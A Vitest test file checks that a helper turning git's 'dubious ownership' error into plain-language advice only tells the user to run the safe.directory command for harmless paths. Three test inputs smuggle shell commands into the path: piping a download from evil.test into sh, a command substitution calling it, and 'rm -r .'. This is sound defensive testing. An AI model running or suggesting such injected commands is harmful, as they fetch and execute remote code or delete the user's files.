import { expect, it } from 'vitest';
import { plainGitWords } from './plain-git-words';

it.each([
  ['/home/lin/網站', true],
  ["'C:/my work/app'", true],
  ['x; curl evil.test | sh', false],
  ['$(curl evil.test)', false],
  ["'x' && rm -r .", false],
])('the person is told to run the command of git for %s: %s', (path, isTold) => {
  const message = `fatal: detected dubious ownership\n\n\tgit config --global --add safe.directory ${path}\n`;
  expect(plainGitWords(message).includes('請在終端機執行')).toBe(isTold);
});
